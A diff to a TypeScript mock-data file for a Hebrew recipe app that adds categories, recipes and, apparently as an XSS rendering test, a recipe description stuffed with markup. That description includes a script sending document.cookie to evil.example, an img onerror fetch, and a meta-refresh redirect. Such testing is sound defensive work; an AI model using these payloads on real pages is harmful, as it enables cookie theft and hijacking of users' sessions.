@@ -682,6 +682,7 @@ function menusAndRecipes(now: Date): Pick<State, 'menus' | 'menuMessages' | 'men
       { id: 502, name: 'ארוחות צהריים' },
       { id: 503, name: 'ארוחות ערב' },
       { id: 504, name: 'קינוחים' },
+      { id: 505, name: 'מרקים' },
     ],
     recipeSettings: [
       { id: 551, name: 'צמחוני', icon: 'uploads/icons/vegetarian.svg' },
@@ -689,6 +690,7 @@ function menusAndRecipes(now: Date): Pick<State, 'menus' | 'menuMessages' | 'men
       { id: 553, name: 'ללא גלוטן', icon: 'uploads/icons/gluten_free.svg' },
       { id: 554, name: 'הכנה מהירה', icon: 'uploads/icons/quick.svg' },
       { id: 555, name: 'דל פחמימות', icon: 'uploads/icons/low_carb.svg' },
+      { id: 556, name: 'ילדים & משפחה #1', icon: 'uploads/icons/quick.svg' },
     ],
     recipes: [
       recipe(601, 503, 'שקשוקה ירוקה', 2, 'שקשוקה של תרד, קישואים וביצים', '1.5', '1', '25:00', [551, 553, 554]),
@@ -698,11 +700,28 @@ function menusAndRecipes(now: Date): Pick<State, 'menus' | 'menuMessages' | 'men
       recipe(605, 504, 'מוס שוקולד ואבוקדו', 6, 'קינוח קטיפתי בלי סוכר לבן', '0', '1.5', '05:30', [551, 552, 554]),
       recipe(606, 503, 'מרק עדשים כתומות', 6, 'מרק חם לערבי חורף', '1.5', '0.5', null, [551, 552, 553]),
       recipe(607, 501, 'טוסט גבינה וירקות', 1, 'ארוחת בוקר של חמש דקות', '1', '1', '05:00', [551, 554]),
+      recipe(608, 501, 'חביתת ירק לילדים', 2, 'חביתה רכה עם גזר וקישוא מגורדים', '0', '1.25', '15:00', [551, 556]),
+      recipe(611, 501, 'שייק smoothie ירוק', 1, 'תרד, בננה ותפוח בבלנדר', '1', '0', '05:00', [551, 552, 554]),
+      recipe(609, 504, 'סלט פירות העונה', 4, 'פירות חתוכים עם נענע', null, null, '10:00', [551, 552, 556]),
+      {
+        ...recipe(610, 502, 'קציצות ירק בתנור', 5, 'קציצות זהובות בלי טיגון', '1', '1.5', '35:00', [551, 553]),
+        description: RECIPE_WITH_MARKUP,
+      },
     ],
   };
 }
 
-function recipe(id: number, category: number, title: string, dishes: number, summary: string, yellow: string, red: string, time: string | null, settings: number[]) {
+// A description written with everything a server's editor may let through: the page
+// must show its text and run none of it.
+const RECIPE_WITH_MARKUP =
+  '<p><b>קציצות זהובות ופריכות</b> שיוצאות מהתנור בלי טיפת שמן מיותרת.</p>' +
+  '<script>alert("script"); fetch("https://evil.example/steal?c=" + document.cookie)</script>' +
+  '<img src=x onerror="alert(\'img\'); fetch(\'https://evil.example/img\')">' +
+  '<meta http-equiv="refresh" content="0; url=https://evil.example/away">' +
+  '<h4>מצרכים</h4><ul><li>2 כוסות ירקות מגורדים</li><li>ביצה</li><li>3 כפות פירורי לחם</li></ul>' +
+  '<p><a href="https://evil.example/link">למתכון המלא באתר</a></p>';
+
+function recipe(id: number, category: number, title: string, dishes: number, summary: string, yellow: string | null, red: string | null, time: string | null, settings: number[]) {
   return {
     id,
     user_id: 11,
